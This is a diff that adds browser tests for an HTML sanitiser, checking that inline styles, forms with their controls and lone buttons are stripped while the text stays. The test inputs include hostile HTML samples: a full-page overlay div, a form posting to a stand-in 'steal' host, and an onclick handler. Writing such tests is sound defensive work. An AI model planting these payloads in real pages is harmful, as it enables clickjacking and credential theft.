@@ -79,6 +79,20 @@ describe('sanitizeHtml in the browser', () => {
     expect(out).toBe('<p><b>加粗</b> <a href="https://example.org/x">链接</a></p><br>第二行');
   });
 
+  it.each([
+    ['an inline style', '<div style="position:fixed;inset:0;z-index:99999">盖住</div>', '<div>盖住</div>'],
+    [
+      'a form with its controls',
+      '<form action="https://other.example/steal" method="post"><input name="u"><textarea>备注</textarea>' +
+        '<select name="s"></select><button type="submit">提交</button></form>',
+      '备注提交',
+    ],
+    ['a lone button', '<p>请<button onclick="x()">确认</button></p>', '<p>请确认</p>'],
+  ])('drops %s and keeps the text', async (_case, input, expected) => {
+    const out = await world.page.evaluate((text) => window.richText.sanitizeHtml(text), input);
+    expect(out).toBe(expected);
+  });
+
   it.each([[undefined], [null], ['']])('gives the empty text for %s', async (value) => {
     expect(await world.page.evaluate((v) => window.richText.sanitizeHtml(v), value)).toBe('');
   });
